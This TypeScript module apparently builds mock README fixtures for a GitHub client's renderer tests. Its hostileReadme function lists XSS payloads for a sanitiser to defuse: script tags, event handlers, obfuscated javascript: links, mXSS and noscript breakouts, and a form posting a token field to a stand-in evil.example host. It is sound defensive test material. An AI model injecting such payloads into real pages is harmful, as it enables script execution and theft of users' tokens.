// README documents, rendered as HTML the way the API does and, for the JSON
// and raw media types, a Markdown source.
import type { DataContext } from "./context.ts";
import {
  camoUrl,
  codeBlock,
  emoji,
  escapeHtml,
  externalImage,
  heading,
  linkedBadge,
  plainCodeBlock,
  readmeDocument,
  relativeImage,
  Slugger,
  table,
  taskList,
} from "./readme-html.ts";

/**
 * The two fields are written separately in each builder below: `markdown` is a short hand-written
 * stand-alone source, not the text that `html` was rendered from. Changing a section in one leaves
 * the other as it was, so code that compares them should expect different content.
 */
export interface Readme {
  readonly html: string;
  readonly markdown: string;
}

/**
 * Each line is encoded on its own and the raw ";" is added afterwards as the separator, so a
 * semicolon inside a line cannot split it: "a b;c" becomes "a+b%3Bc". A literal plus becomes %2B
 * and stays distinct from a space. `extra` goes in untouched, so callers pass a query that is
 * already encoded.
 */
function typingBannerUrl(lines: readonly string[], extra: string): string {
  const query = lines.map((line) => encodeURIComponent(line).replace(/%20/g, "+")).join(";");
  return `https://readme-typing-svg.demolab.com/?${extra}&lines=${query}`;
}

/**
 * `slug` has to be the text that Slugger returns for the target heading, unencoded. Encoding it
 * here the way `heading` does makes both hrefs equal, so "功能" gives "#%E5%8A%9F%E8%83%BD" in both.
 * The id on the anchor carries the prefix "user-content-", which neither href has.
 */
function tocLink(slug: string, text: string): string {
  return `<li><a href="#${encodeURIComponent(slug)}">${escapeHtml(text)}</a></li>`;
}

/**
 * This is the text the copy button yields. It has to match TS_HTML character for character once
 * the tags are dropped and the entities decoded, so edit the two together.
 */
const TS_SOURCE = `import { GlassTabs } from "vitrel";

const ranges = ["daily", "weekly", "monthly"] as const;
// 选中的范围
export function TimeRangeBar({ value }: { value: number }) {
  return <GlassTabs count={ranges.length} selected={value} />;
}`;

/**
 * `codeBlock` inserts this markup without escaping it, which is why the JSX brackets are written
 * as &lt; and &gt; here while TS_SOURCE keeps them plain.
 */
const TS_HTML =
  `<span class="pl-k">import</span> <span class="pl-kos">{</span> <span class="pl-smi">GlassTabs</span> <span class="pl-kos">}</span> <span class="pl-k">from</span> <span class="pl-s">"vitrel"</span><span class="pl-kos">;</span>\n\n` +
  `<span class="pl-k">const</span> <span class="pl-s1">ranges</span> <span class="pl-c1">=</span> <span class="pl-kos">[</span><span class="pl-s">"daily"</span><span class="pl-kos">,</span> <span class="pl-s">"weekly"</span><span class="pl-kos">,</span> <span class="pl-s">"monthly"</span><span class="pl-kos">]</span> <span class="pl-k">as</span> <span class="pl-k">const</span><span class="pl-kos">;</span>\n` +
  `<span class="pl-c">// 选中的范围</span>\n` +
  `<span class="pl-k">export</span> <span class="pl-k">function</span> <span class="pl-v">TimeRangeBar</span><span class="pl-kos">(</span><span class="pl-kos">{</span> value <span class="pl-kos">}</span>: <span class="pl-kos">{</span> <span class="pl-c1">value</span>: <span class="pl-smi">number</span> <span class="pl-kos">}</span><span class="pl-kos">)</span> <span class="pl-kos">{</span>\n` +
  `  <span class="pl-k">return</span> <span class="pl-c1">&lt;</span><span class="pl-ent">GlassTabs</span> <span class="pl-c1">count</span><span class="pl-c1">=</span><span class="pl-kos">{</span><span class="pl-s1">ranges</span><span class="pl-kos">.</span><span class="pl-c1">length</span><span class="pl-kos">}</span> <span class="pl-c1">selected</span><span class="pl-c1">=</span><span class="pl-kos">{</span><span class="pl-s1">value</span><span class="pl-kos">}</span> <span class="pl-c1">/</span><span class="pl-c1">&gt;</span><span class="pl-kos">;</span>\n` +
  `<span class="pl-kos">}</span>`;

const SHELL_SOURCE = "npm install\nnpm start";
/**
 * Without spans or characters that need escaping, the markup equals the source. It is still passed
 * separately, because `codeBlock` escapes only its last argument.
 */
const SHELL_HTML = `npm install\nnpm start`;

/** Velloran/tessary: every feature the renderer has to deal with. */
export function richReadme(ctx: DataContext, branch: string): Readme {
  // One Slugger serves the whole document, and the order of the `heading` calls decides which of
  // two equal titles gets the numbered id.
  const s = new Slugger();
  const base = ctx.apiBase;
  // The order of the pushes is the order on the page, since the parts are only joined with
  // newlines at the end.
  const parts: string[] = [];
  parts.push(heading(s, 1, "Tessary"));
  // Any branch but "main" gets an extra paragraph naming it, so the output shows which branch was
  // asked for. Apart from this, `branch` only affects the FAQ link further down.
  if (branch !== "main") {
    parts.push(
      `<p dir="auto">这是 <code>${escapeHtml(branch)}</code> 分支上的 README，内容可能领先于正式版本。</p>`,
    );
  }
  // These addresses stay relative to the repository, as written. The 96 becomes the width
  // attribute of the img, which the other relative images in this document leave out.
  parts.push(
    `<p align="center" dir="auto"><picture><source media="(prefers-color-scheme: dark)" srcset="docs/logo-dark.png"><source media="(prefers-color-scheme: light)" srcset="docs/logo.png">${relativeImage("docs/logo.png", "Tessary 标志", 96)}</picture></p>`,
  );
  // The badge images go through the proxy while their links keep the target. Three links are
  // absolute and the licence one is root-relative, so a link handler meets both forms.
  parts.push(
    `<p align="center" dir="auto">` +
      [
        linkedBadge(
          base,
          "https://img.shields.io/github/v/release/Velloran/tessary.svg",
          "Release",
          "https://github.com/Velloran/tessary/releases",
        ),
        linkedBadge(
          base,
          "https://img.shields.io/badge/license-MIT-blue",
          "License",
          "/Velloran/tessary/blob/main/LICENSE",
        ),
        linkedBadge(
          base,
          "https://badgen.net/badge/platform/android/green",
          "Platform",
          "https://github.com/Velloran/tessary",
        ),
        linkedBadge(
          base,
          "https://codecov.io/gh/Velloran/tessary/branch/main/graph/badge.svg",
          "Coverage",
          "https://codecov.io/gh/Velloran/tessary",
        ),
      ].join("\n") +
      `</p>`,
  );
  // The banner address holds raw "&" signs. `externalImage` hex-encodes the whole address into the
  // proxy path and escapes it as &amp; in data-canonical-src, so it must not be escaped
  // beforehand.
  parts.push(
    `<p align="center" dir="auto">${externalImage(
      base,
      typingBannerUrl(
        ["一个好看的 GitHub 客户端", "液态玻璃 · 深色模式 · 简体中文"],
        "font=Fira+Code&size=22&pause=1000&color=58A6FF&center=true&vCenter=true&width=435",
      ),
      "Typing SVG",
    )}</p>`,
  );
  parts.push(
    `<blockquote>\n<p dir="auto">Tessary 是一个为 Android 手机打造的 GitHub 客户端，界面为简体中文。${emoji("sparkles", "✨")}</p>\n</blockquote>`,
  );
  parts.push(heading(s, 2, "目录"));
  // The heading texts can serve as slugs here because they contain only letters, which Slugger
  // leaves unchanged. A title with a space or punctuation would need its real slug as the first
  // argument. "常见问题" leads to the first of the two headings with that title.
  parts.push(
    `<ul dir="auto">\n${tocLink("功能", "功能")}\n${tocLink("截图", "截图")}\n${tocLink("快速开始", "快速开始")}\n${tocLink("路线图", "路线图")}\n${tocLink("常见问题", "常见问题")}\n</ul>`,
  );
  parts.push(heading(s, 2, "功能"));
  // `emoji` builds the fallback image name from code points, not UTF-16 units, so "🔑" gives 1f511
  // and not a surrogate pair.
  parts.push(
    `<ul dir="auto">\n` +
      `<li>${emoji("key", "🔑")} 设备码登录，无需输入密码</li>\n` +
      `<li>${emoji("star", "⭐")} 星标与仓库列表，支持<strong>分页</strong>与<em>筛选</em></li>\n` +
      `<li>${emoji("rocket", "🚀")} 热门仓库：今日、本周、本月</li>\n` +
      `<li>${emoji("crystal_ball", "🔮")} 玻璃效果的时间范围栏，<del>不再</del>流畅运行</li>\n` +
      `</ul>`,
  );
  parts.push(
    `<div class="markdown-alert markdown-alert-note" dir="auto"><p class="markdown-alert-title" dir="auto"><svg class="octicon octicon-info mr-2" viewBox="0 0 16 16" version="1.1" width="16" height="16" aria-hidden="true"><path d="M8 1.5a6.5 6.5 0 1 0 0 13 6.5 6.5 0 0 0 0-13ZM8 7v4M8 5h.01"></path></svg>Note</p><p dir="auto">需要 Android 8.0 或更高版本。按 <kbd>Ctrl</kbd> + <kbd>C</kbd> 停止本地服务。</p>\n</div>`,
  );
  parts.push(heading(s, 2, "截图"));
  // One path is relative to the document and the other starts with a slash, so both ways of
  // resolving an image address are exercised.
  parts.push(
    `<p dir="auto">${relativeImage("docs/screenshot.png", "主页截图")}\n${relativeImage("/docs/screenshot-dark.png", "深色模式截图")}</p>`,
  );
  parts.push(`<p dir="auto">${relativeImage("docs/logo.svg", "矢量标志")}</p>`);
  parts.push(
    `<p dir="auto">${externalImage(base, "https://images.example.org/tessary/hero.png", "宣传图")}</p>`,
  );
  parts.push(
    `<p dir="auto">${externalImage(base, "https://images.example.org/tessary/architecture.svg", "架构图")}</p>`,
  );
  parts.push(heading(s, 2, "快速开始"));
  parts.push(`<p dir="auto">先安装依赖，然后运行 <code>npm start</code>：</p>`);
  parts.push(codeBlock("shell", SHELL_HTML, SHELL_SOURCE));
  parts.push(`<p dir="auto">在代码里使用玻璃标签栏：</p>`);
  parts.push(codeBlock("tsx", TS_HTML, TS_SOURCE));
  parts.push(plainCodeBlock("CORVANE_GITHUB_CLIENT_ID=Iv1.xxxxxxxx npm run start:github"));
  parts.push(heading(s, 3, "支持的平台"));
  // `table` inserts cells as they are, which is what lets the emoji, code and link markup work
  // inside them. A plain cell containing "<" would have to be escaped here first.
  parts.push(
    table(
      ["平台", "状态", "说明"],
      [
        ["Android 14", emoji("white_check_mark", "✅"), "主要目标"],
        ["Android 8–13", emoji("white_check_mark", "✅"), "<code>arm64-v8a</code>"],
        ["浏览器", emoji("construction", "🚧"), `见 <a href="docs/GUIDE.md">使用指南</a>`],
      ],
    ),
  );
  parts.push(heading(s, 2, "路线图"));
  parts.push(
    taskList([
      [true, "设备码登录"],
      [true, "仓库详情的五个标签页"],
      [false, "通知中心"],
      [false, "离线阅读 README"],
    ]),
  );
  parts.push(heading(s, 2, "常见问题"));
  // The branch is escaped for HTML but not percent-encoded, so "feature/x" keeps its slash and the
  // link reads blob/feature/x/docs/FAQ.md.
  parts.push(
    `<details>\n<summary>为什么登录后看不到私有仓库？</summary>\n<p dir="auto">授权时需要勾选 <code>repo</code> 权限。详情见 <a href="/Velloran/tessary/blob/${escapeHtml(branch)}/docs/FAQ.md">FAQ</a>。</p>\n</details>`,
  );
  parts.push(
    `<details>\n<summary>如何参与开发？</summary>\n<ol dir="auto">\n<li>Fork 本仓库</li>\n<li>阅读 <a href="CONTRIBUTING.md">贡献指南</a></li>\n<li>提交 Pull Request</li>\n</ol>\n</details>`,
  );
  // This repeats an earlier title on purpose of the numbering: Slugger has already counted it
  // once, so the id becomes "常见问题-1". Moving it above the other heading would swap the two ids.
  parts.push(heading(s, 2, "常见问题"));
  parts.push(`<p dir="auto">重复的标题会得到带序号的锚点。</p>`);
  parts.push(
    `<p dir="auto">相关仓库：<a href="https://github.com/linqiao/branch-forest">branch-forest</a>，讨论见 <a href="https://github.com/Velloran/tessary/wiki">项目 Wiki</a>。</p>`,
  );
  parts.push(`<hr>`);
  parts.push(
    `<p dir="auto">以 MIT 许可证发布。欢迎访问 <a href="https://example.com/tessary" rel="nofollow">项目主页</a> 或 <a href="mailto:hello@example.com">发邮件</a>。</p>`,
  );
  // The Markdown is the same for every branch and shares only SHELL_SOURCE with the HTML.
  return {
    html: readmeDocument(parts.join("\n")),
    markdown: `# Tessary\n\nTessary 是一个为 Android 手机打造的 GitHub 客户端。\n\n![主页截图](docs/screenshot.png)\n\n## 快速开始\n\n\`\`\`shell\n${SHELL_SOURCE}\n\`\`\`\n`,
  };
}

/** linqiao/linqiao: the profile README shown on the home screen. */
export function profileReadme(ctx: DataContext, login: string, name: string): Readme {
  // The greeting shows how slugs treat punctuation. With the name "Lin" it becomes "你好我是lin-": the
  // comma and the emoji are removed, and the space before the emoji stays as a hyphen because
  // trimming happens first.
  const s = new Slugger();
  const base = ctx.apiBase;
  // `login` goes into the badge, profile and statistics addresses unencoded, so it needs
  // characters that are valid in a URL path and query. The dark picture source calls `camoUrl`
  // directly, since srcset takes a bare address and not the link and img that `externalImage`
  // returns.
  const body = [
    heading(s, 1, `你好，我是${name} 👋`),
    `<p align="center" dir="auto">${externalImage(
      base,
      typingBannerUrl(
        ["全栈开发者 · 开源爱好者", "正在学习 Rust 与 WebGL", "欢迎一起写代码！"],
        "color=F7A41D&center=true&size=24&pause=1500",
      ),
      "Typing SVG",
    )}</p>`,
    `<p dir="auto">` +
      [
        linkedBadge(
          base,
          `https://img.shields.io/github/followers/${login}?style=social`,
          "Followers",
          `https://github.com/${login}`,
        ),
        linkedBadge(
          base,
          "https://img.shields.io/badge/TypeScript-3178C6?logo=typescript&logoColor=white",
          "TypeScript",
          "https://www.typescriptlang.org",
        ),
        linkedBadge(
          base,
          "https://img.shields.io/badge/Rust-000000?logo=rust",
          "Rust",
          "https://www.rust-lang.org",
        ),
      ].join("\n") +
      `</p>`,
    heading(s, 2, "关于我"),
    `<ul dir="auto">\n<li>${emoji("telescope", "🔭")} 正在做 <a href="/Velloran/tessary">Tessary</a></li>\n<li>${emoji("seedling", "🌱")} 学习 <code>wgpu</code> 和着色器</li>\n<li>${emoji("zap", "⚡")} 冷知识：我喜欢在凌晨写代码</li>\n</ul>`,
    heading(s, 2, "统计"),
    `<p dir="auto"><picture><source media="(prefers-color-scheme: dark)" srcset="${escapeHtml(camoUrl(base, `https://stats.example.org/api?username=${login}&theme=dark`))}">${externalImage(base, `https://stats.example.org/api?username=${login}&theme=light`, "GitHub 统计")}</picture></p>`,
    table(
      ["语言", "项目"],
      [
        ["TypeScript", "12"],
        ["Rust", "4"],
        ["Go", "3"],
      ],
    ),
    `<details>\n<summary>更多</summary>\n<p dir="auto">${relativeImage("assets/banner.png", "横幅")}</p>\n</details>`,
  ].join("\n");
  return {
    html: readmeDocument(body),
    markdown: `# 你好，我是${name} 👋\n\n- 正在做 Tessary\n`,
  };
}

/** A short README for every other repository. */
export function plainReadme(
  ctx: DataContext,
  owner: string,
  repo: string,
  description: string | null,
  branch: string,
): Readme {
  const s = new Slugger();
  // The badge address encodes the branch so that "feature/x" stays one path segment, feature%2Fx,
  // while the tree link keeps the slash. The clone command is passed both as markup and as copy
  // text, which works as long as owner and repo contain no HTML characters. A null or empty
  // description shows the placeholder.
  const body = [
    heading(s, 1, repo),
    `<p dir="auto">${linkedBadge(ctx.apiBase, `https://img.shields.io/badge/branch-${encodeURIComponent(branch)}-informational`, "Branch", `/${owner}/${repo}/tree/${branch}`)}</p>`,
    description ? `<p dir="auto">${escapeHtml(description)}</p>` : `<p dir="auto">暂无简介。</p>`,
    heading(s, 2, "安装"),
    codeBlock(
      "shell",
      `git clone https://github.com/${owner}/${repo}.git`,
      `git clone https://github.com/${owner}/${repo}.git`,
    ),
    `<p dir="auto">运行 <code>make test</code> 检查一切正常。当前分支：<code>${escapeHtml(branch)}</code>。</p>`,
  ].join("\n");
  // Only a null description is replaced here; an empty one stays empty, unlike in the HTML.
  return {
    html: readmeDocument(body),
    markdown: `# ${repo}\n\n${description ?? "暂无简介。"}\n`,
  };
}

/** linqiao/readme-hostile: payloads a sanitiser must defuse. Each sets window.__pwned if it runs. */
export function hostileReadme(): Readme {
  // The strings are left unescaped, and entities such as &#x09; must stay encoded so that the HTML
  // parser produces the character. Payloads that run script each write a different value to
  // window.__pwned, which tells which one ran. Others, such as the iframe, the stylesheet import
  // and the meta refresh, set nothing and show up as a request, a navigation or an overlay. The
  // last two paragraphs are ordinary content that should still appear after sanitising.
  const body = [
    `<div class="markdown-heading" dir="auto"><h1 class="heading-element" dir="auto">Hostile README</h1></div>`,
    `<script>window.__pwned = "script";</script>`,
    `<img src="x" onerror="window.__pwned = 'img-onerror'">`,
    `<p><a href="javascript:window.__pwned='js-link'">javascript 链接</a> · <a href="JaVaScRiPt:window.__pwned='js-case'">大小写混写</a> · <a href="  javascript:window.__pwned='js-space'">前导空格</a> · <a href="java&#x09;script:window.__pwned='js-tab'">制表符</a></p>`,
    `<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data 链接</a> · <a href="vbscript:msgbox(1)">vbscript 链接</a> · <a href="#" onclick="window.__pwned='onclick'">onclick</a></p>`,
    `<iframe src="https://evil.example/frame" width="300" height="150"></iframe>`,
    `<form action="https://evil.example/steal" method="post"><input name="token" value="" autofocus onfocus="window.__pwned='onfocus'"><button type="submit">提交</button></form>`,
    `<svg width="40" height="40"><script>window.__pwned = "svg-script";</script><a xlink:href="javascript:window.__pwned='svg-link'"><rect width="40" height="40" fill="red"></rect></a><animate onbegin="window.__pwned='svg-animate'" attributeName="x" dur="1s"></animate></svg>`,
    `<div style="background-image: url('https://evil.example/track.png'); position: fixed; inset: 0">CSS url() 与 fixed 覆盖层</div>`,
    `<style>@import url("https://evil.example/evil.css"); body { background: url(https://evil.example/bg.png); }</style>`,
    `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">`,
    `<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">`,
    `<p onmouseover="window.__pwned='onmouseover'">悬停</p>`,
    `<details open ontoggle="window.__pwned='ontoggle'"><summary>展开</summary>内容</details>`,
    `<video src="x" onerror="window.__pwned='video'"></video><audio src="x" onerror="window.__pwned='audio'"></audio>`,
    `<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned='mxss'"></style></mglyph></table></mtext></math>`,
    `<noscript><p title="</noscript><img src=x onerror=window.__pwned='noscript'>"></p></noscript>`,
    `<img src="https://evil.example/pixel.png" srcset="javascript:window.__pwned='srcset' 1x" name="cookie">`,
    `<a href="https://evil.example/" target="_blank">没有 rel 的新窗口链接</a>`,
    `<p dir="auto">${relativeImage("docs/screenshot.png", "正常的相对图片")}</p>`,
    `<p dir="auto">载荷之后的正常文字。</p>`,
  ].join("\n");
  return { html: readmeDocument(body), markdown: "# Hostile README\n" };
}

/**
 * Entries last as long as the module. The key is apiBase, the only part of ctx that the builder
 * reads; if it came to use anything else from ctx, the key would have to include that too.
 */
const hugeCache = new Map<string, Readme>();

/** linqiao/readme-huge: about a megabyte of ordinary README sections, for the benchmark. */
export function hugeReadme(ctx: DataContext): Readme {
  // Later calls with the same base get the same object back, so building costs time only once per
  // base and callers share the result.
  const cached = hugeCache.get(ctx.apiBase);
  if (cached) return cached;
  const s = new Slugger();
  const parts: string[] = [heading(s, 1, "Huge README")];
  // Counts UTF-16 units of the sections alone, without the title, the joining newlines or the
  // wrapper. Chinese characters take three bytes each in UTF-8, so the encoded document is larger
  // than this number.
  let size = 0;
  // The size ends the loop, not `i`, which only numbers the sections. The section that crosses the
  // limit is kept whole, and the output is the same on every run.
  for (let i = 1; size < 1_000_000; i++) {
    // The number in the title keeps slugs unique without a suffix: section 12 gets "第-12-节" and
    // the square 144. Sections 10, 20 and so on add an image; the others add an empty string,
    // which leaves just a trailing newline.
    const section = [
      heading(s, 2, `第 ${i} 节`),
      `<p dir="auto">这是第 <strong>${i}</strong> 节。Lorem ipsum dolor sit amet, consectetur adipiscing elit, sed do eiusmod tempor incididunt ut labore et dolore magna aliqua. 玻璃、光线与阴影。<code>section_${i}()</code></p>`,
      codeBlock(
        "ts",
        `<span class="pl-k">export</span> <span class="pl-k">const</span> <span class="pl-s1">section${i}</span> <span class="pl-c1">=</span> <span class="pl-c1">${i}</span><span class="pl-kos">;</span>`,
        `export const section${i} = ${i};`,
      ),
      table(
        ["键", "值"],
        [
          ["index", String(i)],
          ["square", String(i * i)],
        ],
      ),
      i % 10 === 0 ? `<p dir="auto">${relativeImage("docs/screenshot.png", `截图 ${i}`)}</p>` : "",
    ].join("\n");
    parts.push(section);
    size += section.length;
  }
  const readme = { html: readmeDocument(parts.join("\n")), markdown: "# Huge README\n" };
  hugeCache.set(ctx.apiBase, readme);
  return readme;
}
